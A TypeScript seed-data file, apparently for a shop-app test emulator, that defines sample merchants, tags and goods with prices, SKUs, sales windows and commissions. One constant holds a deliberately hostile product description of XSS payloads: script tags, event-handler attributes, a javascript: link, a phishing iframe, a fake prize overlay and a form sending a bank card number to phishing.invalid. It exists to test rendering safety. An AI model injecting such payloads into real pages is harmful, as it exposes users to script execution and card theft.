// The sample shop: four merchants, ten tags and sixty-odd goods, among them goods with one or two
// specification groups (some combinations sold out), member prices, purchase limits, a pre-sale
// starting in two hours, a flash sale ending in half an hour and one already over, goods past their
// purchase window or redemption period, sold out, off the shelf, with a hostile description and
// with a twenty-picture gallery.
import type { Good, Merchant, Review, Sku, SpecGroup, Tag } from './model';

/**
 * Goods refer to their merchant by these ids through `businessId`, and seedMerchants gives out the
 * same ones, so a merchant renumbered here stays joined to its goods.
 */
export const MERCHANT = { own: 301, fruit: 302, store: 303, service: 304 } as const;

/**
 * The ids run from 101 without a gap, in the order of the names in seedTags, which counts them up
 * instead of reading them here. The drawings in pictures.ts switch on these ids, and generatedGood
 * goes through the values, so a tag added here also turns up on generated goods.
 */
export const TAG = {
  fresh: 101,
  grain: 102,
  snacks: 103,
  drinks: 104,
  daily: 105,
  cleaning: 106,
  baby: 107,
  service: 108,
  fresh_arrival: 109,
  members: 110,
} as const;

/** Goods the tests and journeys name. */
export const GOOD = {
  orange: 1001,
  rice: 1002,
  detergent: 1004,
  water: 1007,
  flashSale: 1008,
  grapes: 1011,
  toothbrush: 1041,
  bedding: 1042,
  diapers: 1049,
  offShelf: 1050,
  milkPowder: 1052,
  carWash: 1054,
  haircut: 1058,
  preSale: 1059,
  flashOver: 1060,
  soldOut: 1061,
  windowOver: 1062,
  hostile: 1063,
  gallery: 1064,
  liquor: 1036,
} as const;

/**
 * Builds new objects on each call, so a state that changes its merchants leaves the next seeding
 * as it was.
 */
export function seedMerchants(): Merchant[] {
  // `cities` has three cases here: null sets no bound, a list names the cities, and the empty list
  // of the service merchant names none. That merchant also has all three delivery ways off, as its
  // goods are redeemed and not shipped.
  return [
    { id: MERCHANT.own, name: '禾邻优选自营', delivery: { city: false, freight: true, self: false, cities: null } },
    { id: MERCHANT.fruit, name: '山城鲜果铺', delivery: { city: true, freight: false, self: true, cities: ['重庆市'] } },
    { id: MERCHANT.store, name: '春森彼岸便利店', delivery: { city: true, freight: true, self: true, cities: ['重庆市', '成都市'] } },
    { id: MERCHANT.service, name: '悦享到家服务', delivery: { city: false, freight: false, self: false, cities: [] } },
  ];
}

export function seedTags(): Tag[] {
  // The position decides the id: index 4 gives 105, which is TAG.daily, and index 8 gives 109,
  // TAG.fresh_arrival. A name inserted in the middle would shift the ids after it away from TAG,
  // so a new one goes at the end of both.
  const names = ['生鲜果蔬', '粮油调味', '休闲零食', '酒水饮料', '日用百货', '家居清洁', '母婴用品', '到店服务', '新品上市', '会员专享'];
  return names.map((name, i) => ({ id: 101 + i, name }));
}

/**
 * Sale times are in seconds, not milliseconds; momentMs multiplies by 1000. 2 * HOUR is 7200
 * seconds after the clock's start, and a negative value such as -HOUR lies before it.
 */
const HOUR = 3600;
const DAY = 24 * HOUR;

/** Emulator path of picture n of a good (0: the main one). */
export const goodsPicture = (id: number, n = 0) => `/__services/goods/${id}-${n}.svg`;

/**
 * The order of the values matters as well as their names, since a value's id comes from its
 * position.
 */
type Spec = [heading: string, values: string[]];

/**
 * Groups and SKUs of a good: value ids are the group number times 100 plus the value's number, so a
 * SKU of two groups is e.g. 101203. `price` gives each combination's price (fen) and `soldOut`
 * lists the combinations (by value names joined with "/") without stock.
 */
function specs(specsList: Spec[], price: (names: string[]) => number, vipOff: number, soldOut: string[] = [], stock = 120): { tree: SpecGroup[]; skus: Sku[] } {
  // The second value of the first group gets 1 * 100 + 1 + 1 = 102, the first of the second group
  // 201. With at most nine groups and 99 values in each, the ids all have three digits, so none is
  // the beginning of another. skuText needs that when it cuts a SKU's id back into values from the
  // front.
  const tree: SpecGroup[] = specsList.map(([k, values], g) => ({ k, v: values.map((name, i) => ({ id: (g + 1) * 100 + i + 1, name })) }));
  // Starts from one empty combination for the first group to extend; an empty list would stay
  // empty through the loop and give no SKUs.
  let combos: { ids: number[]; names: string[] }[] = [{ ids: [], names: [] }];
  // Each pass replaces a combination by one copy per value of the group, so the last group varies
  // fastest. Three colours and two sizes give six: 101201, 101202, 102201 and so on. Ids and names
  // grow side by side in group order, which the joined id, the price callbacks and the sold-out
  // texts rely on.
  for (const group of tree) combos = combos.flatMap((combo) => group.v.map((value) => ({ ids: [...combo.ids, value.id], names: [...combo.names, value.name] })));
  const skus = combos.map(({ ids, names }) => {
    // The callback takes the names apart by position. For the oranges, 10斤装 with 80-90mm gives
    // 6990 + 1000 = 7990, with 102202 as the id and 7990 - 400 = 7590 as the member price.
    const amount = price(names);
    // A `vipOff` of 0 gives a member price of 0, which withSkus reads as having none. The sold-out
    // texts must match the joined names exactly, in group order; one that matches nothing is
    // passed over silently and the combination keeps its stock.
    return {
      id: Number(ids.join('')),
      price: amount,
      price_vip: vipOff > 0 ? amount - vipOff : 0,
      stock_num: soldOut.includes(names.join('/')) ? 0 : stock,
    };
  });
  return { tree, skus };
}

/**
 * Any field of a good may be set here except those good() takes as arguments. `gallery` and
 * `about` are not fields of a good: the first is the number of pictures besides the main one, the
 * second the sentence for the description.
 */
interface GoodOptions extends Partial<Omit<Good, 'id' | 'title' | 'businessId' | 'tags' | 'price'>> {
  gallery?: number;
  about?: string;
}

const REVIEWERS = ['春森彼岸 陈女士', '白象街 刘先生', '岚溪业主 周阿姨', '嘉泽城市花园 小杨', '远洋天地 何先生'];

/**
 * Review pictures are numbered from 1, in the name form that goodsPicture in pictures.ts matches
 * and draws on request.
 */
function reviews(id: number, texts: [level: number, content: string, pictures: number][]): Review[] {
  // All that varies comes from the id and the index, so repeated seedings agree. The index is
  // written as the last digit of day, hour and minute: index 2 gives month 06, day 12 and 12:22.
  // It must therefore stay below 10, as index 10 would write day 110.
  return texts.map(([level, content, pictures], i) => ({
    head: `/__services/files/avatar-${(i % 3) + 1}.png`,
    name: REVIEWERS[(id + i) % REVIEWERS.length],
    create_time: `2025-0${(i % 3) + 4}-1${i} 1${i}:2${i}:00`,
    level,
    content,
    pics: Array.from({ length: pictures }, (_, n) => `/__services/goods/review-${id}-${n + 1}.svg`),
  }));
}

function description(id: number, title: string, about: string, gallery: number): string {
  // Shows at most three pictures and starts at 1, leaving out the main picture. A gallery of 19
  // shows 1 to 3, a gallery of 1 just picture 1; these exist because good() lists gallery + 1
  // paths.
  const pictures = Array.from({ length: Math.min(gallery, 3) }, (_, n) => `<p><img src="${goodsPicture(id, n + 1)}" alt="${title}" style="width:100%;display:block"></p>`).join('');
  return `<p><strong>${title}</strong></p><p>${about}</p>${pictures}<p>温馨提示：商品图片仅供参考，请以收到的实物为准。</p>`;
}

/**
 * Fills in a whole good from a few arguments: defaults first, then the caller's options over them.
 * For a good with SKUs the `price` given here is provisional, because seedGoods replaces it by the
 * lowest SKU price.
 */
function good(id: number, title: string, businessId: number, tags: number[], price: number, options: GoodOptions = {}): Good {
  // Takes the two helper options out, so that the spread at the end doesn't copy them into the
  // good.
  const { gallery = 3, about = '精选好货，社区团购价，品质有保障。', ...fields } = options;
  // Settled before the object is built, because the usage notes, the invoice status and the
  // transfer flag have defaults that depend on it.
  const type = fields.type ?? 2;
  // `fields` is spread last, so an option wins over its default, even one given as undefined.
  // Sales, clicks and creation day are worked out from the id to vary without chance: 1001 gets
  // 1001 * 37 % 2000 = 1037 sales. The day stays within 1 to 27. The default shelf time lies 30
  // days before the clock's start, so it holds no good back.
  return {
    id,
    title,
    businessId,
    type,
    tags,
    pics: Array.from({ length: gallery + 1 }, (_, n) => goodsPicture(id, n)),
    content: description(id, title, about, gallery),
    useNotes:
      type === 1
        ? ['<p>1. 购买后在“我的订单”中出示核销码，到店使用。</p><p>2. 请提前电话预约，节假日通用。</p>']
        : ['<p>1. 下单后48小时内发货，生鲜商品次日达。</p><p>2. 收货时请当面验货，如有破损请拒收。</p>'],
    price,
    priceVip: 0,
    priceLine: 0,
    vipType: false,
    umpType: 0,
    flash: null,
    window: null,
    shelvesAt: -30 * DAY,
    onShelf: true,
    inVerificationTime: 1,
    isRefund: 1,
    invoiceStatus: type === 1 ? 0 : 1,
    isTransfer: type === 1 ? 1 : 0,
    createTime: `2025-03-${String((id % 27) + 1).padStart(2, '0')} 10:00:00`,
    source: 1,
    tree: [],
    skus: [],
    stock: 200,
    sellCount: (id * 37) % 2000,
    click: (id * 53) % 900,
    quota: 0,
    quotaType: false,
    shareTitle: '',
    sharePic: null,
    isDistribution: false,
    distributionPrice: 0,
    reviews: [],
    seq: id,
    ...fields,
  };
}

/** A member price `off` fen below the normal one. */
const vip = (price: number, off: number) => ({ priceVip: price - off, vipType: true });

/** The fields of a good with these groups and SKUs: prices and stock are the SKUs'. */
function withSkus(built: { tree: SpecGroup[]; skus: Sku[] }) {
  // On equal prices the first SKU stays, as the comparison is strict. There must be at least one
  // SKU, or the next line reads a field of undefined.
  const lowest = built.skus.reduce((low, sku) => (sku.price < low.price ? sku : low), built.skus[0]);
  // The member price is that of the cheapest SKU, so it belongs to the price the good ends up
  // with: the oranges get 3990 and 3590. `price` itself is not returned; seedGoods sets it at the
  // end.
  return { tree: built.tree, skus: built.skus, priceVip: lowest.price_vip, vipType: lowest.price_vip > 0 };
}

/**
 * The scripted pieces write different words into `window.__hostile`, so a page showing this
 * description reveals which of them ran. The hosts end in .invalid, a reserved ending that doesn't
 * resolve, so following them reaches no real site. Picture 1 exists because the good is seeded
 * with a gallery of 1.
 */
const HOSTILE_CONTENT = [
  '<p>手工红糖糍粑，糯米现打，外酥里糯，红糖浆现熬。</p>',
  '<script>window.__hostile = "script"; document.title = "hacked";</script>',
  `<p><img src="${goodsPicture(GOOD.hostile, 1)}" onerror="window.__hostile='onerror'" onload="window.__hostile='onload'" alt="红糖糍粑"></p>`,
  '<iframe src="https://phishing.invalid/login" width="100%" height="400"></iframe>',
  '<p><a href="javascript:window.__hostile=\'link\'">点击领取10元无门槛券</a></p>',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:rgba(0,0,0,.9);color:#fff;font-size:24px">恭喜中奖！请输入银行卡号领取奖金</div>',
  '<p onclick="window.__hostile=\'click\'" onmouseover="window.__hostile=\'hover\'">配料：糯米、红糖、黄豆粉。</p>',
  '<form action="https://phishing.invalid/steal"><input name="card" placeholder="银行卡号"></form>',
].join('');

/** Goods that pay promoters: id → the bounty of one promoted sale in yuan. */
export const COMMISSION: Readonly<Record<number, number>> = {
  [GOOD.orange]: 3.5,
  [GOOD.grapes]: 5,
  1013: 4.5,
  1014: 8.8,
  1018: 2,
  [GOOD.rice]: 9,
  1003: 6.5,
  1024: 5.6,
  1006: 12.9,
  1028: 3.9,
  1030: 4.2,
  [GOOD.water]: 1.5,
  1034: 6,
  [GOOD.liquor]: 88,
  1040: 3.2,
  [GOOD.toothbrush]: 19.9,
  [GOOD.bedding]: 30,
  [GOOD.detergent]: 1.8,
  1045: 5.5,
  [GOOD.diapers]: 10.5,
  [GOOD.milkPowder]: 25,
  [GOOD.carWash]: 2.5,
  1056: 8,
  [GOOD.gallery]: 45,
  [GOOD.flashSale]: 1.2,
  1051: 7.7,
  [GOOD.offShelf]: 6,
};

/**
 * Builds the list anew on each call, since takeStock later changes stock and sales in place. The
 * commissions and the special description are written into the listed goods before the last step,
 * which copies those with SKUs to set their price.
 */
export function seedGoods(): Good[] {
  const { own, fruit, store, service } = MERCHANT;
  const t = TAG;
  // Within an entry the later spread or field wins. vip() has to be given the good's price again,
  // so a changed price must be changed in both places: vip(4990, 500) gives a member price of
  // 4490.
  const list: Good[] = [
    // 生鲜果蔬
    good(GOOD.orange, '奉节脐橙 新鲜当季 5斤装 单果70-80mm', fruit, [t.fresh, t.members], 3990, {
      priceLine: 5990,
      ...withSkus(specs([['规格', ['5斤装', '10斤装']], ['果径', ['70-80mm', '80-90mm']]], ([weight, size]) => (weight === '5斤装' ? 3990 : 6990) + (size === '80-90mm' ? 1000 : 0), 400, ['10斤装/80-90mm'])),
      about: '奉节县高山果园直发，果肉细嫩化渣，酸甜适中。',
      reviews: reviews(GOOD.orange, [
        [5, '橙子很甜，水分足，个头也均匀，家里老人小孩都爱吃。', 2],
        [4, '物流很快，第二天就到了，有一个稍微磕碰，整体不错。', 0],
        [5, '第三次回购了，比超市的新鲜。', 1],
      ]),
      isDistribution: true,
      distributionPrice: 3.5,
      shareTitle: '奉节脐橙，社区团购价39.9元起',
    }),
    good(GOOD.flashSale, '海南贵妃芒 限时秒杀 3斤装', fruit, [t.fresh], 1990, {
      priceLine: 3990,
      umpType: 3,
      flash: { endsAt: 30 * 60, wantSell: 100 },
      sellCount: 63,
      quota: 2,
      quotaType: true,
      about: '三亚果园现摘现发，香甜多汁，限时秒杀每人限购2件。',
    }),
    good(GOOD.grapes, '阳光玫瑰葡萄 云南晴王 2斤', fruit, [t.fresh, t.fresh_arrival], 4990, {
      priceLine: 6990,
      ...withSkus(specs([['规格', ['1串装', '2串装', '礼盒装']]], ([name]) => ({ '1串装': 4990, '2串装': 8990, 礼盒装: 12800 })[name]!, 500, ['礼盒装'])),
    }),
    good(1012, '攀枝花凯特芒果 5斤装', fruit, [t.fresh], 3590, { priceLine: 4590 }),
    good(1013, '烟台红富士苹果 10斤装 80mm+', fruit, [t.fresh], 4990, { ...vip(4990, 500), priceLine: 5990 }),
    good(1014, '丹东九九草莓 2斤 礼盒', fruit, [t.fresh, t.fresh_arrival], 8900, { priceLine: 12800 }),
    good(1015, '新疆库尔勒香梨 5斤装', fruit, [t.fresh], 3290),
    good(1016, '云南千禧小番茄 3斤', fruit, [t.fresh], 2290, { ...vip(2290, 300) }),
    good(1017, '有机西兰花 500g×2', store, [t.fresh], 1590),
    good(1018, '重庆本地土鸡蛋 30枚', store, [t.fresh, t.members], 3990, { ...vip(3990, 600), quota: 5, quotaType: true }),
    // 粮油调味
    good(GOOD.rice, '五常稻花香大米 东北新米 10kg', own, [t.grain], 8990, { priceLine: 12800 }),
    good(1003, '金龙鱼 压榨一级花生油 5L', own, [t.grain], 7990),
    good(1020, '李锦记 薄盐生抽 1.65L', own, [t.grain], 2590, { ...vip(2590, 300) }),
    good(1021, '太太乐 鸡精 454g', own, [t.grain], 1290),
    good(1022, '郫县豆瓣酱 一级 500g×2', store, [t.grain], 1690),
    good(1023, '海天 上等蚝油 700g', own, [t.grain], 1190),
    good(1024, '福临门 非转基因玉米油 5L', own, [t.grain], 6990, { priceLine: 7990 }),
    good(1025, '十月稻田 黄小米 2.5kg', own, [t.grain, t.fresh_arrival], 3290),
    // 休闲零食
    good(1006, '三只松鼠 每日坚果 750g/30袋', own, [t.snacks], 12900, { priceLine: 16900 }),
    good(1026, '良品铺子 猪肉脯 200g×2', own, [t.snacks], 3590, { ...vip(3590, 500) }),
    good(1027, '乐事 原味薯片 135g×4', own, [t.snacks], 2590),
    good(1028, '百草味 夏威夷果 500g', own, [t.snacks], 4290, { priceLine: 5990 }),
    good(1029, '旺旺 仙贝 520g 家庭装', own, [t.snacks], 2990),
    good(1030, '德芙 丝滑牛奶巧克力 252g', own, [t.snacks, t.members], 4590, { ...vip(4590, 800) }),
    good(1031, '重庆怪味胡豆 磁器口特产 400g', store, [t.snacks], 1990),
    // 酒水饮料
    good(GOOD.water, '农夫山泉 饮用天然水 550ml×24瓶', store, [t.drinks], 2990, { ...vip(2990, 200), priceLine: 3600 }),
    good(1032, '可口可乐 330ml×24罐', store, [t.drinks], 4590),
    good(1033, '伊利 纯牛奶 250ml', own, [t.drinks], 5490, {
      ...withSkus(specs([['规格', ['12盒', '24盒']]], ([name]) => (name === '12盒' ? 2990 : 5490), 300)),
    }),
    good(1034, '元气森林 白桃气泡水 480ml×15', own, [t.drinks, t.fresh_arrival], 7350),
    good(1035, '江小白 表达瓶 100ml×6', store, [t.drinks], 12000),
    good(GOOD.liquor, '贵州茅台镇 酱香型白酒 53度 500ml×6 整箱', own, [t.drinks], 129900, { priceLine: 199900, quota: 2, quotaType: true }),
    good(1037, '东方树叶 茉莉花茶 500ml×15', own, [t.drinks], 5990),
    // 日用百货
    // A member price no lower than the normal one.
    good(1005, '维达 超韧抽纸 3层120抽×24包', own, [t.daily], 4590, { priceLine: 5990, priceVip: 4590, vipType: true }),
    good(1038, '高露洁 劲白牙膏 140g×3', own, [t.daily], 2990),
    good(1039, '舒肤佳 纯白清香香皂 108g×6', own, [t.daily], 2490),
    good(1040, '洁柔 卷纸 4层140g×27卷', own, [t.daily], 5990, { ...vip(5990, 1000) }),
    good(GOOD.toothbrush, '声波电动牙刷 成人款 配2刷头', own, [t.daily, t.fresh_arrival], 19900, {
      priceLine: 29900,
      ...withSkus(specs([['颜色', ['星空白', '曜石黑', '樱花粉']]], () => 19900, 2000, ['樱花粉'])),
    }),
    good(GOOD.bedding, '全棉四件套 60支长绒棉 床单款', own, [t.daily], 29900, {
      priceLine: 45900,
      ...withSkus(
        specs(
          [
            ['颜色', ['燕麦灰', '雾霾蓝', '豆沙粉']],
            ['尺寸', ['1.5m床', '1.8m床']],
          ],
          ([, size]) => (size === '1.5m床' ? 29900 : 34900),
          0,
          ['雾霾蓝/1.8m床', '豆沙粉/1.5m床', '豆沙粉/1.8m床'],
          30,
        ),
      ),
      about: '60支新疆长绒棉，亲肤透气，机洗不起球。',
    }),
    good(1043, '全棉时代 纯棉毛巾 3条装', own, [t.daily], 4990),
    // 家居清洁
    good(GOOD.detergent, '蓝月亮 深层洁净洗衣液 3kg×2瓶', own, [t.cleaning], 1990, { ...vip(1990, 490) }),
    good(1044, '威猛先生 厨房重油污净 500g×3', own, [t.cleaning], 3990),
    good(1045, '滴露 消毒液 1.8L', own, [t.cleaning], 6990, { ...vip(6990, 1000) }),
    good(1046, '立白 洗洁精 1.5kg×2', own, [t.cleaning], 2590),
    good(1047, '3M 百洁布 10片装', store, [t.cleaning], 1590),
    good(1048, '超能 洗衣凝珠 52颗', own, [t.cleaning, t.fresh_arrival], 4990),
    // 母婴用品
    good(GOOD.diapers, '帮宝适 超薄干爽纸尿裤', own, [t.baby], 12900, {
      ...withSkus(specs([['尺码', ['S', 'M', 'L', 'XL']]], ([size]) => ({ S: 12900, M: 13900, L: 14900, XL: 15900 })[size]!, 1000, ['XL'])),
    }),
    good(1051, '贝亲 宽口径玻璃奶瓶 240ml', own, [t.baby], 13900),
    good(GOOD.milkPowder, '飞鹤 星飞帆 3段 婴幼儿奶粉 700g', own, [t.baby, t.members], 29800, { ...vip(29800, 2000), quota: 6, quotaType: true }),
    good(1053, '好孩子 婴儿手口湿巾 80抽×6包', own, [t.baby], 4590),
    // 到店服务（到店核销）
    good(GOOD.carWash, '精致洗车 5座轿车 单次券', service, [t.service], 2990, { type: 1, priceLine: 5800, ...vip(2990, 500), about: '春森彼岸商业街汽车美容店，内外精洗，约40分钟。' }),
    good(1055, '空调清洗 上门服务', service, [t.service], 8900, {
      type: 1,
      ...withSkus(specs([['类型', ['挂机', '柜机']]], ([kind]) => (kind === '挂机' ? 8900 : 15900), 0)),
    }),
    good(1056, '日常保洁 上门2小时', service, [t.service], 9900, { type: 1 }),
    good(1057, '宠物洗护套餐 小型犬', service, [t.service], 6800, { type: 1 }),
    good(GOOD.haircut, '社区理发 单次券（已过核销期）', service, [t.service], 2500, { type: 1, inVerificationTime: 0 }),
    // 特别情形
    good(GOOD.offShelf, '泰国进口山竹 2斤装', fruit, [t.fresh], 6990, { onShelf: false }),
    good(GOOD.preSale, '阳澄湖大闸蟹 礼券 公4两母3两 4对', fruit, [t.fresh, t.fresh_arrival], 39800, {
      priceLine: 59800,
      window: { startsAt: 2 * HOUR, endsAt: 7 * DAY },
      quota: 2,
      quotaType: true,
      about: '预售商品，开售后按下单顺序发货。',
    }),
    good(GOOD.flashOver, '智利车厘子 JJ级 2斤 秒杀（已结束）', fruit, [t.fresh], 9900, {
      priceLine: 15900,
      umpType: 3,
      flash: { endsAt: -HOUR, wantSell: 50 },
      sellCount: 50,
    }),
    good(GOOD.soldOut, '赣南脐橙 礼盒装 9斤', fruit, [t.fresh], 5990, { stock: 0 }),
    good(GOOD.windowOver, '广式月饼礼盒 双黄莲蓉 8枚', own, [t.snacks], 16800, { window: { startsAt: -30 * DAY, endsAt: -DAY } }),
    good(GOOD.hostile, '手工红糖糍粑 500g', store, [t.snacks], 1890, { gallery: 1 }),
    good(GOOD.gallery, '多功能破壁料理机 1.75L', own, [t.daily, t.fresh_arrival], 49900, {
      priceLine: 79900,
      gallery: 19,
      ...withSkus(specs([['颜色', ['珍珠白', '太空灰']]], () => 49900, 0)),
      about: '八叶刀头，一键豆浆、果汁、辅食，20张实拍图。',
      sharePic: goodsPicture(GOOD.gallery, 2),
    }),
  ];
  // The goods that pay promoters, and what one promoted sale earns (yuan).
  for (const one of list) {
    const commission = COMMISSION[one.id];
    // The table wins over what an entry says itself, so a changed bounty for the oranges has to be
    // changed in COMMISSION. Goods missing from the table keep their own fields.
    if (commission !== undefined) Object.assign(one, { isDistribution: true, distributionPrice: commission });
  }
  const hostile = list.find((one) => one.id === GOOD.hostile)!;
  // Replaces the description good() has built; title, pictures and price stay those of the entry.
  hostile.content = HOSTILE_CONTENT;
  // A good with SKUs is priced from its cheapest one.
  return list.map((one) => (one.skus.length ? { ...one, price: Math.min(...one.skus.map((sku) => sku.price)) } : one));
}

/** A generated good for a longer list (`POST /__control/goods`). */
export function generatedGood(id: number, n: number): Good {
  // The service tag is left out because generated goods keep the default type 2, while the seeded
  // goods with that tag are vouchers of type 1. Nine tags remain.
  const tags = Object.values(TAG).filter((tag) => tag !== TAG.service);
  // The tag goes round by `n` and the price stays between 990 and 9989 fen: n = 100 gives 100 % 9
  // = 1, the grain tag, and 990 + 13100 % 9000 = 5090. `n` must be a whole number from 0 up, or no
  // tag is found. The caller must supply an unused id, as nothing here checks it.
  return good(id, `社区好物 第${n}号 精选家庭装`, MERCHANT.own, [tags[n % tags.length]], 990 + ((n * 131) % 9000), { gallery: 1 });
}
